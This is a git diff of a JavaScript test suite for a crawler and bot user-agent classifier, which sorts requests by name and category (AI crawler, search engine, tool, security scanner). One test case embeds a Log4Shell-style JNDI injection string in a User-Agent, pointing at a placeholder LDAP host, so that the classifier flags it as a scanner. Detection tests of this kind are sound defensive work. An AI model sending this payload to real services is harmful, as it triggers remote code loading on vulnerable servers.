@@ -1,7 +1,8 @@
 'use strict';
 // The crawler table: patterns spelt out as literal tokens, no token that a person's request
 // holds, every crawler of the package still recognised, and crawlers whose pattern was set
-// aside recognised by the rest of the table.
+// aside recognised by the rest of the table. Verdicts come from the compiled hardware graph
+// (verdict.js), the same precedence the default data ships.
 
 const test = require('node:test');
 const assert = require('node:assert/strict');
@@ -9,17 +10,18 @@ const fs = require('node:fs');
 const path = require('node:path');
 const { literalPieces } = require('../../tools/knowledge/crawlers/literals');
 const { build, format, patternTokens } = require('../../tools/knowledge/crawlers/make-crawlers');
-const { humanHit } = require('../../tools/knowledge/crawlers/human');
-const { crawlerRules, heldOutPatterns, isCrawlerText } = require('../../tools/knowledge/crawlers');
+const { humanHit, humanUserAgents } = require('../../tools/knowledge/crawlers/human');
+const { crawlerRules, peopleRules, heldOutPatterns, CATEGORIES } = require('../../tools/knowledge/crawlers');
+const { crawlerVerdict } = require('../../tools/knowledge/crawlers/verdict');
 const generic = require('../../tools/knowledge/crawlers/generic');
+const { MIN_PAYLOAD } = require('../../tools/knowledge/crawlers/make-crawlers');
 
 const packageList = JSON.parse(fs.readFileSync(
   path.join(path.dirname(require.resolve('crawler-user-agents')), 'crawler-user-agents.json'), 'utf8'));
 const table = require('../../tools/knowledge/crawlers/crawlers.json');
 const allRules = crawlerRules();
-
-// The rule the compiler tries first among those holding a token of the request.
-const firstRule = (ua, rules) => rules.find((r) => r.tokens.some((t) => ua.includes(t)));
+let shipped = null;
+const verdict = (ua) => (shipped || (shipped = crawlerVerdict()))(ua);
 
 test('patterns become the literal texts they match', () => {
   const cases = [
@@ -61,18 +63,19 @@ test('the committed table is what the generator writes from the pinned package',
   assert.match(table.source, /^crawler-user-agents \d+\.\d+\.\d+ \(MIT\)$/);
 });
 
-test('no token of any rule is shorter than 4 characters or occurs in a human request', () => {
+test('no token of any rule is too short or occurs in a human request', () => {
   const faults = [];
   for (const r of allRules) {
     for (const t of r.tokens) {
-      if (t.length < 4) faults.push(`${r.tier} ${r.name}: ${JSON.stringify(t)} is short`);
+      if (t.length < (r.tier === 'payload' ? MIN_PAYLOAD : 4)) faults.push(`${r.tier} ${r.name}: ${JSON.stringify(t)} is short`);
       const hit = humanHit(t);
       if (hit) faults.push(`${r.tier} ${r.name}: ${JSON.stringify(t)} in ${hit.set}: ${hit.text}`);
     }
   }
   assert.deepEqual(faults, []);
-  assert.deepEqual([...new Set(allRules.map((r) => r.tier))], ['named', 'tool', 'generic']);
-  for (const r of allRules) assert.equal(r.name === null, r.tier === 'generic', JSON.stringify(r));
+  assert.deepEqual([...new Set(allRules.map((r) => r.tier))], ['named', 'ai', 'tool', 'payload', 'generic']);
+  for (const r of allRules) assert.equal(r.name === null, r.tier === 'generic' || r.tier === 'payload', JSON.stringify(r));
+  for (const r of allRules) assert.ok(CATEGORIES.includes(r.category), `${r.name}: ${r.category}`);
 });
 
 test('people whose devices, browsers or apps carry crawler-like words stay human', () => {
@@ -98,28 +101,70 @@ test('people whose devices, browsers or apps carry crawler-like words stay human
     'okhttp/4.12.0', 'Dalvik/2.1.0 (Linux; U; Android 13; SM-A546B Build/TP1A.220624.014)',
     'MyApp/3.2 CFNetwork/1494.0.7 Darwin/23.4.0', 'Dart/3.3 (dart:io)',
   ];
-  for (const ua of people) assert.equal(firstRule(ua, allRules), undefined, ua);
+  const called = people.filter((ua) => verdict(ua).isCrawler);
+  assert.deepEqual(called, []);
+  // And every human reference request the tokens are checked against.
+  assert.deepEqual(humanUserAgents().filter((ua) => verdict(ua).isCrawler), []);
 });
 
-test('crawlers are named by the most specific rule, tools and generic words after', () => {
+test('crawlers are named by the most specific rule, with what they are for', () => {
   const cases = [
-    ['Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)', 'named', 'Googlebot'],
-    ['Mozilla/5.0 (Linux; Android 5.0; SM-G900P Build/LRX21T) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/99.0.4844.84 Mobile Safari/537.36 (compatible; AdsBot-Google-Mobile; +http://www.google.com/mobile/adsbot.html)', 'named', 'AdsBot-Google-Mobile'],
-    ['curl/8.5.0', 'named', 'curl'],
-    ['Wget/1.21.4', 'named', 'Wget'],
-    ['Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) HeadlessChrome/120.0.0.0 Safari/537.36', 'named', 'HeadlessChrome'],
-    ['PostmanRuntime/7.36.0', 'tool', 'PostmanRuntime'],
-    ['Deno/1.40.0', 'tool', 'Deno'],
-    ['undici', 'tool', 'undici'],
-    ['Mozilla/5.0 (compatible; Zorgbot/0.3)', 'generic', null],
-    ['ExampleFetcher/1.0', 'generic', null],
-    ['Mozilla/5.0 (compatible; Quux/1.0; +https://quux.example/about)', 'generic', null],
+    // request, CrawlerName, CrawlerCategory
+    ['Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)', 'Googlebot', 'Search engine'],
+    ['Mozilla/5.0 (Linux; Android 5.0; SM-G900P Build/LRX21T) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/99.0.4844.84 Mobile Safari/537.36 (compatible; AdsBot-Google-Mobile; +http://www.google.com/mobile/adsbot.html)', 'AdsBot-Google-Mobile', 'Other'],
+    ['curl/8.5.0', 'curl', 'Library or tool'],
+    ['Wget/1.21.4', 'Wget', 'Library or tool'],
+    ['Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) HeadlessChrome/120.0.0.0 Safari/537.36', 'HeadlessChrome', 'Headless browser'],
+    ['PostmanRuntime/7.36.0', 'PostmanRuntime', 'Library or tool'],
+    ['Deno/1.40.0', 'Deno', 'Library or tool'],
+    ['undici', 'undici', 'Library or tool'],
+    ['grpc-java-okhttp/1.57.2', 'gRPC', 'Library or tool'],
+    ['Mozilla/5.0 (compatible; Zorgbot/0.3)', 'Unknown', 'Other'],
+    ['ExampleFetcher/1.0', 'Unknown', 'Other'],
+    ['Mozilla/5.0 (compatible; Quux/1.0; +https://quux.example/about)', 'Unknown', 'Other'],
+    // Nothing of a person's software: automated, known by no name.
+    ['Quuxlet/0.9', 'Unknown', 'Other'],
+    // A browser's User-Agent carrying an attack is automated whatever it claims.
+    ['Mozilla/5.0 (Windows NT 10.0; Win64; x64) ${jndi:ldap://192.0.2.1:1389/a}', 'Unknown', 'Security scanner'],
   ];
-  for (const [ua, tier, name] of cases) {
-    const r = firstRule(ua, allRules);
-    assert.ok(r, ua);
-    assert.deepEqual([r.tier, r.name], [tier, name], ua);
-  }
+  const got = cases.map(([ua]) => { const v = verdict(ua); return [ua, v.isCrawler ? v.name : 'human', v.category]; });
+  assert.deepEqual(got, cases);
+});
+
+test('the AI crawlers and assistants take an AI category, search engines and previews do not', () => {
+  const byName = new Map(allRules.map((r) => [r.name, r.category]));
+  const want = {
+    GPTBot: 'AI crawler', ClaudeBot: 'AI crawler', Bytespider: 'AI crawler', CCBot: 'AI crawler', 'meta-externalagent': 'AI crawler',
+    Amazonbot: 'AI crawler', PerplexityBot: 'AI search', 'ChatGPT-User': 'AI assistant', 'Claude-User': 'AI assistant',
+    'Perplexity-User': 'AI assistant', Googlebot: 'Search engine', bingbot: 'Search engine', facebookexternalhit: 'Link preview',
+    curl: 'Library or tool',
+  };
+  const got = {};
+  for (const n of Object.keys(want)) got[n] = byName.get(n);
+  assert.deepEqual(got, want);
+  // The list's tokens that name no request, or an ordinary word, make no rule of their own.
+  assert.ok(!allRules.some((r) => r.tier === 'ai' && ['Google-Extended', 'Code', 'Cursor', 'Spider'].includes(r.name)));
+});
+
+test('the committed AI list is what its generator writes from ai.robots.txt', (t) => {
+  const aiDir = process.env.QVX_AI_ROBOTS_DIR || path.join(__dirname, '..', '..', '..', 'shared', 'data', 'ai-robots');
+  if (!fs.existsSync(path.join(aiDir, 'robots.json'))) { t.skip(`no ai.robots.txt list at ${aiDir}`); return; }
+  const { build: buildAi, format: formatAi } = require('../../tools/knowledge/crawlers/make-ai-robots');
+  const file = fs.readFileSync(path.join(__dirname, '../../tools/knowledge/crawlers/ai-robots.json'), 'utf8');
+  assert.equal(formatAi(buildAi(aiDir)), file, 'run node tools/knowledge/crawlers/make-ai-robots.js');
+});
+
+test('people\'s software of every era is human: the rule of no known word fires only when nothing names one', () => {
+  const rules = peopleRules();
+  for (const r of rules) assert.ok(r.name && r.reason && r.tokens.length, JSON.stringify(r));
+  const people = [
+    'IBrowse/2.4 (AmigaOS 3.9; 68K)', 'AWeb/3.4 (AmigaOS 3.1)', 'Voyager/3.3 (AmigaOS 3.9)',
+    'Lynx/2.8.9rel.1 libwww-FM/2.14 SSL-MM/1.4.1 OpenSSL/1.1.1d', 'Links (2.21; Linux 5.10.0 x86_64; GNU C 10.2; text)', 'w3m/0.5.3+git20230121',
+    'DoCoMo/2.0 N905i(c100;TB;W24H16)', 'KDDI-SA31 UP.Browser/6.2.0.7.3.129 (GUI) MMP/2.0', 'SonyEricssonK750i/R1CA Browser/SEMC-Browser/4.2 Profile/MIDP-2.0 Configuration/CLDC-1.1',
+    'Microsoft Office/16.0 (Windows NT 10.0; Microsoft Outlook 16.0.4266; Pro)', 'Podcasts/1520.2 CFNetwork/1220.1 Darwin/20.3.0',
+    'VLC/3.0.18 LibVLC/3.0.18', 'Roku/DVP-9.10 (519.10E04111A)',
+  ];
+  assert.deepEqual(people.filter((ua) => verdict(ua).isCrawler), []);
 });
 
 test('every crawler of the package is recognised, but those read as people', () => {
@@ -127,14 +172,15 @@ test('every crawler of the package is recognised, but those read as people', () 
   const missed = [];
   for (const entry of packageList) {
     for (const ua of entry.instances || []) {
-      const found = isCrawlerText(ua, allRules);
+      const found = verdict(ua).isCrawler;
       const l = left.get(entry.pattern);
       if (l && l.human) assert.equal(found, false, `${entry.pattern} is read as people: ${ua}`);
       else if (!found) missed.push(`${entry.pattern}: ${ua}`);
     }
   }
-  // Patterns with no usable token whose requests no other rule catches either.
-  assert.deepEqual(missed, ['Viber: Viber', 'ds9: ds9 2.004.ec2']);
+  // Patterns with no usable token ("Viber", "ds9") are still automated: nothing in their
+  // requests names a person's software.
+  assert.deepEqual(missed, []);
 });
 
 test('crawlers whose patterns are held out are recognised by the rest of the table', () => {
@@ -157,24 +203,24 @@ test('crawlers whose patterns are held out are recognised by the rest of the tab
   for (const r of allRules) {
     if (r.tier !== 'named' || !held.has(r.pattern)) continue;
     for (const t of r.tokens.filter((x) => toolTokens.has(x))) {
-      assert.equal(firstRule(t, rules).tier, 'tool', t);
+      assert.equal(rules.find((x) => x.tokens.includes(t)).tier, 'tool', t);
       takenOver++;
     }
   }
   assert.ok(takenOver > 0);
+  const heldOut = crawlerVerdict({ excludePatterns: held });
   let n = 0;
   let found = 0;
   for (const entry of packageList) {
     if (!held.has(entry.pattern)) continue;
     for (const ua of entry.instances || []) {
       n++;
-      if (isCrawlerText(ua, rules)) found++;
+      if (heldOut(ua).isCrawler) found++;
     }
   }
   const share = found / n;
   console.log(`held-out crawlers recognised: ${found} of ${n} (${(100 * share).toFixed(1)}%) from ${held.size} patterns`);
-  // The goal is 95 %; crawlers whose User-Agent is a bare product name ("Disqus/1.0") can
-  // only be recognised by that name, see docs/crawlers.md. This floor keeps the figure from
-  // sliding back.
-  assert.ok(share >= 0.85, `${(100 * share).toFixed(1)}%`);
+  // The target: 95 %. Crawlers whose User-Agent is a browser's with a product name added
+  // ("... Safari/537.36 DareBoost") can only be recognised by that name, see docs/crawlers.md.
+  assert.ok(share >= 0.95, `${(100 * share).toFixed(1)}%`);
 });
